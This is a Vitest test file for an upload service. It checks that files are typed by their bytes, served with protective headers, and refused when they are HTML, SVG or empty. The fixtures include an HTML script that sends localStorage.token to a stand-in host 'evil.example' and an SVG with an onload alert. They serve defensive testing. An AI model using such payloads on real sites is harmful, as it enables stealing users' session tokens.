// @vitest-environment node
import { beforeEach, describe, expect, it } from 'vitest'
import { testBackend, type TestBackend } from '../testing'

let t: TestBackend
beforeEach(() => {
  t = testBackend()
})

/**
 * Enough bytes to be recognised as a PNG without being a complete picture: the upload check looks
 * at what kind of data it gets and does not need the image to decode.
 */
const png = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 2, 3, 4])
const html = new TextEncoder().encode('<html><script>fetch("//evil.example/?t="+localStorage.token)</script></html>')
const svg = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')
/**
 * Bytes, file name and declared type can be varied separately, so a test can let them contradict
 * each other. biz becomes the first part of the stored path, as in issue/….png.
 */
const form = (bytes: Uint8Array<ArrayBuffer>, name = 'face.png', type = 'image/png', biz = 'issue') => {
  const f = new FormData()
  f.append('biz', biz)
  f.append('file', new File([bytes], name, { type }))
  return f
}

describe('uploads', () => {
  it('store a picture under an unguessable name, served as a picture that cannot run as a page', async () => {
    const admin = t.as('admin')
    const first = (await admin.post('/sys/common/upload', form(png))).body
    // The same bytes again must yield another path, so the name cannot be derived from the
    // content.
    const second = (await admin.post('/sys/common/upload', form(png))).body
    expect(first.success).toBe(true)
    expect(first.message).toMatch(/^issue\/[0-9a-f]{32}\.png$/)
    expect(second.message).not.toBe(first.message)
    // request takes the full path with its prefix and gives the raw response, which is needed to
    // compare headers and bytes. It runs without a login, as an image tag would.
    const res = await t.anonymous.request(`/qlzyapi/sys/common/static/${first.message}`)
    expect(res.headers.get('content-type')).toBe('image/png')
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('content-security-policy')).toBe('sandbox')
    expect(new Uint8Array(await res.arrayBuffer())).toStrictEqual(png)
  })

  // Both the name photo.html and the type text/html disagree with the PNG bytes; the stored
  // extension and the served type follow the bytes.
  it('take the type from the bytes, not from what the client declared', async () => {
    const { body } = await t.as('admin').post('/sys/common/upload', form(png, 'photo.html', 'text/html'))
    expect(body.message).toMatch(/\.png$/)
    expect((await t.anonymous.get(`/sys/common/static/${body.message}`)).headers.get('content-type')).toBe('image/png')
  })

  // The first case has a fitting name and type but text inside, the last has nothing to recognise.
  // All three end in the same message.
  it.each([
    ['an HTML page declared as a picture', form(html, 'face.png', 'image/png')],
    ['an SVG picture, which can carry script', form(svg, 'icon.svg', 'image/svg+xml')],
    ['an empty file', form(new Uint8Array(), 'face.png')],
  ])('refuse %s', async (_label, upload) => {
    const { body } = await t.as('admin').post('/sys/common/upload', upload)
    expect(body).toMatchObject({ success: false, message: '只能上传图片（JPG、PNG、GIF、WEBP）' })
  })

  it('the avatar of the first-login page is checked the same way', async () => {
    // The text is valid Base64, so the refusal has to come from the decoded content.
    const pic = Buffer.from(html).toString('base64')
    const body = { certificateNo: '110101199003070011', sex: '2', avatarBase64: pic, pic }
    expect((await t.as('incomplete').post('/sys/common/uploadAvatar', body)).body).toMatchObject({ success: false })
    // Nothing is saved in part: the avatar stays empty and the sex sent in the same body is not
    // taken over either, so both steps remain open.
    expect(t.user('incomplete')).toMatchObject({ avatar: '', begin: { beginAvatar: 1, beginSex: 1 } })
  })
})

describe('stored files', () => {
  // An unknown path gives status 200 and a picture instead of an error, with the same protective
  // headers as a stored file.
  it('a path nobody uploaded answers a placeholder picture', async () => {
    const res = await t.anonymous.get('/sys/common/static/avatar/none.jpg')
    expect(res.status).toBe(200)
    expect(res.headers.get('content-type')).toBe('image/png')
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
  })

  it('convert-to-base64 answers the bare Base64 text of a picture, and refuses anything else', async () => {
    // The biz value plays no part here: the route reads only the bytes and stores nothing.
    const res = await t
      .as('incomplete')
      .post('/sys/common/convert-to-base64', form(png, 'face.png', 'image/png', 'avater'))
    expect(res.headers.get('content-type')).toContain('text/plain')
    // The body is the bare string, with no envelope around it; a refusal, as below, does come in
    // the usual envelope.
    expect(res.body).toBe(Buffer.from(png).toString('base64'))
    const refused = await t.as('incomplete').post('/sys/common/convert-to-base64', form(html))
    expect(refused.body).toMatchObject({ success: false })
  })
})
